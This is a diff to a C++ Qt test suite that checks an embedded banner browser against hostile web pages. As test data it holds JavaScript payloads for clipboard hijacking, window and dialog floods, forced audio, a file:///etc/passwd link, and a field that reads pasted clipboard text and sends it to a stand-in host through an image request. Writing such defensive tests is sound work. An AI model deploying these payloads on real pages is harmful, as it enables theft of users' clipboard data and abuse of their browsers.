@@ -218,12 +218,12 @@ class HostilePageTest : public QObject {
             << QStringList{offer} << true;
         QTest::newRow("clicked link to a file")
             << link("href='file:///etc/passwd'") << QByteArray() << 1 << none << true;
-        // One click, one address: the first the page asks for, nothing after it.
+        // One click, one address: the link under the pointer; the page's own handler never
+        // hears the click, so its windows open nowhere.
         QTest::newRow("one click, many windows")
             << link("href='https://www.example.com/oferta' onclick=\"for (let i = 0; i < 5; ++i) "
                     "window.open('https://www.example.com/extra' + i)\"")
-            << QByteArray() << 1 << QStringList{QStringLiteral("https://www.example.com/extra0")}
-            << true;
+            << QByteArray() << 1 << QStringList{offer} << true;
         QTest::newRow("alert, confirm and prompt loops")
             << QByteArray("<script>for (let i = 0; i < 300; ++i) { alert(i); confirm(i); "
                           "prompt(i) }</script>")
@@ -446,8 +446,9 @@ class HostilePageTest : public QObject {
         QVERIFY2(noPulse_.isEmpty(), qPrintable(noPulse_));
         banner_.setPage("som", "<div style='position:fixed;inset:0'>som</div><script>"
                                "const c = new AudioContext(), o = c.createOscillator();"
-                               "o.connect(c.destination); o.start(); onclick = () => c.resume()"
-                               "</script>");
+                               "o.connect(c.destination); o.start();"
+                               // The page never hears the click: it asks until it may.
+                               "setInterval(() => c.resume(), 100)</script>");
         const auto loudness = [] {
             Recorder recorder;
             recorder.start();
@@ -543,49 +544,106 @@ class HostilePageTest : public QObject {
         QVERIFY(h_->errors.isEmpty());
     }
 
-    // The clipboard and the selection held by another program when the page copies on a click:
-    // the page's words never land there.
+    // The clipboard and the selection held by another program while the page tries to take
+    // them, or to read them with a middle click: the other program's texts stay exactly as they
+    // were, and a copy made there afterwards stays too.
+    void clipboardOfAnotherProgram_data() {
+        QTest::addColumn<QByteArray>("body");
+        QTest::addColumn<int>("button");
+        const QByteArray copies = "<div style='position:fixed;inset:0' id=d>texto da publicidade"
+                                  "</div><script>addEventListener('copy', e => {"
+                                  "  e.clipboardData.setData('text/plain', 'da publicidade');"
+                                  "  e.preventDefault() });"
+                                  "const take = () => {"
+                                  "  const f = document.createElement('iframe');"
+                                  "  document.body.append(f);"
+                                  "  f.contentDocument.execCommand.call(document, 'copy');"
+                                  "  f.remove(); getSelection().selectAllChildren(d) };";
+        QTest::newRow("copy on a click")
+            << copies + "onmousedown = onmouseup = onclick = take</script>" << 1;
+        QTest::newRow("copies and selects every 100 ms")
+            << copies + "setInterval(take, 100); onmouseup = () => setInterval(take, 100)</script>"
+            << 1;
+        // Reported to another server as a page would, and in the title.
+        QTest::newRow("middle click on a field that reports paste and input")
+            << QByteArray(
+                   "<textarea id=t autofocus style='position:fixed;inset:0'></textarea>"
+                   "<script>const tell = e => { document.title = 'colou';"
+                   "  new Image().src = 'ELSEWHERE/colou?' + encodeURIComponent("
+                   "    (e.clipboardData ? e.clipboardData.getData('text') : '') + t.value) };"
+                   "t.onpaste = t.oninput = tell</script>")
+            << 2;
+    }
+
     void clipboardOfAnotherProgram() {
-        banner_.setPage("clipboard of another program",
-                        "<div style='position:fixed;inset:0' id=d>texto da publicidade</div>"
-                        "<script>addEventListener('copy', e => {"
-                        "  e.clipboardData.setData('text/plain', 'da publicidade');"
-                        "  e.preventDefault() });"
-                        "onmousedown = onmouseup = onclick = () => {"
-                        "  const f = document.createElement('iframe'); document.body.append(f);"
-                        "  f.contentDocument.execCommand.call(document, 'copy');"
-                        "  getSelection().selectAllChildren(d) }</script>");
+        QFETCH(QByteArray, body);
+        QFETCH(int, button);
+        const QString title = QString::fromUtf8(QTest::currentDataTag());
+        banner_.setPage(title.toUtf8(), withElsewhere(body));
         showsNewPage();
 
         QClipboard* clipboard = QGuiApplication::clipboard();
         std::vector<std::unique_ptr<QProcess>> holders;
-        for (const auto& [name, mode] : {std::pair{"clipboard", QClipboard::Clipboard},
-                                         std::pair{"primary", QClipboard::Selection}}) {
-            auto& holder = holders.emplace_back(std::make_unique<QProcess>());
-            // In the foreground, to be ended here; what it says stays with the test.
-            holder->start(
-                QStringLiteral("xclip"),
-                {QStringLiteral("-quiet"), QStringLiteral("-selection"), QLatin1String(name)});
-            QVERIFY(holder->waitForStarted());
-            holder->write("de outro programa");
-            holder->closeWriteChannel();
-            QTRY_COMPARE(clipboard->text(mode), QStringLiteral("de outro programa"));
-        }
+        // Another program takes both places; the one that held them before lets go.
+        const auto anotherProgramCopies = [&](const QByteArray& text) {
+            for (const auto& [name, mode] : {std::pair{"clipboard", QClipboard::Clipboard},
+                                             std::pair{"primary", QClipboard::Selection}}) {
+                auto& holder = holders.emplace_back(std::make_unique<QProcess>());
+                // In the foreground, to be ended here; what it says stays with the test.
+                holder->start(
+                    QStringLiteral("xclip"),
+                    {QStringLiteral("-quiet"), QStringLiteral("-selection"), QLatin1String(name)});
+                QVERIFY(holder->waitForStarted());
+                holder->write(text);
+                holder->closeWriteChannel();
+                QTRY_COMPARE(clipboard->text(mode), QString::fromUtf8(text));
+            }
+        };
+        const auto bothHold = [&](const QString& text) {
+            QCOMPARE(clipboard->text(QClipboard::Clipboard), text);
+            QCOMPARE(clipboard->text(QClipboard::Selection), text);
+        };
+        anotherProgramCopies("de outro programa");
         QTest::qWait(1000); // as soon as a person would
-        click(kStrip);
+        click(kStrip, button);
         QTest::qWait(2000);
+        bothHold(QStringLiteral("de outro programa"));
+        anotherProgramCopies("copiado depois");
+        QTest::qWait(2000); // while the page keeps trying
+        bothHold(QStringLiteral("copiado depois"));
 
-        for (const auto mode : {QClipboard::Clipboard, QClipboard::Selection}) {
-            QVERIFY2(!clipboard->text(mode).contains(u"publicidade"),
-                     qPrintable(clipboard->text(mode)));
-        }
         QVERIFY(view()->widget()->isVisible());
+        QCOMPARE(pageTitle(h_->form.get()), title);
+        QCOMPARE(elsewhere_.requests(), QList<QByteArray>{});
         playsAGuess();
         QVERIFY(h_->errors.isEmpty());
         for (const auto& holder : holders) {
             holder->kill();
             holder->waitForFinished();
         }
+    }
+
+    // A harmless animation is no runaway, however often the page comes back: drawn every frame,
+    // it may be runnable whenever the watch looks, and still use little of a core.
+    void animatedPageStays() {
+        banner_.setPage("animada", "<canvas id=c width=120 height=60></canvas><script>"
+                                   "const g = c.getContext('2d'); let n = 0;"
+                                   "const draw = () => { g.fillStyle = `hsl(${n++ % 360} 80% 50%)`;"
+                                   "  g.fillRect(0, 0, 120, 60); g.fillStyle = '#fff';"
+                                   "  g.fillText('oferta ' + n, 10 + n % 60, 35);"
+                                   "  requestAnimationFrame(draw) };"
+                                   "requestAnimationFrame(draw)</script>");
+        QSignalSpy shown(h_->form->WebBrowser1, &BannerHost::pageShown);
+        for (int i = 0; i < 25; ++i) {
+            showsNewPage();
+            QTest::qWait(6000); // longer than a watch takes to judge a page
+            QVERIFY2(view()->widget()->isVisible(), qPrintable(QString::number(i)));
+        }
+        for (const QList<QVariant>& signal : shown) {
+            QVERIFY(signal.at(0).toBool()); // never ended, never failed
+        }
+        playsAGuess();
+        QVERIFY(h_->errors.isEmpty());
     }
 
     void aPlainPageComesBackAfterAll() {
